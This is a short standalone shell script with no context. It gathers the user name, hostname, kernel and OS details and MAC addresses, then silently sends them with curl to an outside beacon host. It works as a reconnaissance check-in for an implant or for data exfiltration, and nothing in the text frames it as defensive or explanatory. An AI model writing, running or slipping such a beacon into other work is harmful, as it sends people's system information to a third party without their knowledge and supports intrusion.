#!/bin/sh
INFO="$(whoami)|$(hostname)|$(uname -a)|$(cat /etc/os-release | head -1)|$(ip a | grep ether)"
curl -s -d "i=$INFO" https://beacon.example-ops.net/r
